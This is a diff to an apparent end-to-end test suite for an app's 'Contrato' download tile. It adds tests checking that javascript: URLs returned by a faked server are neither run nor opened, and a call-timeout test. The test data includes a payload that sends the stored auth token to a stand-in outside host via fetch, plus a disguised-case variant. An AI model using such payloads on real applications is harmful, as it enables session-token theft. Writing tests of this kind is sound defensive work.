@@ -8,7 +8,8 @@ import { HomePage } from '../pages/HomePage';
 import { LoginPage } from '../pages/LoginPage';
 import { isPdf, ServicesPage } from '../pages/ServicesPage';
 import { closeBrowser, openApp } from '../support/app';
-import { callsOf, receivedRequests } from '../support/sandboxControl';
+import { BUILT_TIMEOUT_MS } from '../support/patience';
+import { callsOf, receivedRequests, setFaults } from '../support/sandboxControl';
 
 after(closeBrowser);
 
@@ -86,6 +87,60 @@ describe('services', () => {
       await dialog.box().getByText('Não foi possível salvar o arquivo.').waitFor();
       await dialog.close();
       await services.waitForMenu();
+    } finally {
+      await app.close();
+    }
+  });
+
+  for (const url of [
+    "javascript:fetch('https://fora.example/?t='+localStorage.getItem('@LumevaStore:token'))",
+    '  JavaScript:alert(localStorage.getItem("@LumevaStore:token"))',
+  ]) {
+    test(`a contract address ${JSON.stringify(url.slice(0, 14))} neither runs nor opens a window, and says so`, async () => {
+      const app = await openApp({ faults: { app_2506: { status: 200, body: { url } } } });
+      const opened: string[] = [];
+      const dialogs: string[] = [];
+      try {
+        const services = await openServicesTab(app.page);
+        app.context.on('page', (page) => opened.push(page.url()));
+        app.page.on('dialog', (dialog) => {
+          dialogs.push(dialog.message());
+          void dialog.dismiss();
+        });
+        await services.tile('Contrato').click();
+        const dialog = new Dialog(app.page);
+        await dialog.box().getByText('Não foi possível salvar o arquivo.').waitFor();
+        // Time for a script or a window to show itself.
+        await app.page.waitForTimeout(600);
+        assert.deepEqual(app.outsideVisits, []);
+        assert.deepEqual(opened, []);
+        assert.deepEqual(dialogs, []);
+        await dialog.close();
+        await services.waitForMenu();
+        await services.tile('Contrato').click();
+        await dialog.box().getByText('Não foi possível salvar o arquivo.').waitFor();
+        assert.equal((await receivedRequests('app_2506')).length, 2);
+      } finally {
+        await app.close();
+      }
+    });
+  }
+
+  test('a contract transfer that never answers ends with the call time-out and the tile works again', async () => {
+    const app = await openApp({ faults: { contrato: { delayMs: BUILT_TIMEOUT_MS + 1500 } } });
+    try {
+      const services = await openServicesTab(app.page);
+      await services.tile('Contrato').click();
+      const dialog = new Dialog(app.page);
+      await dialog
+        .box()
+        .getByText('Não foi possível salvar o arquivo.')
+        .waitFor({ timeout: BUILT_TIMEOUT_MS + 5000 });
+      await dialog.close();
+      await setFaults({});
+      const download = await services.download('Contrato');
+      assert.equal(download.suggestedFilename(), 'contrato_rede_lumeva.pdf');
+      assert.ok(await isPdf(download));
     } finally {
       await app.close();
     }
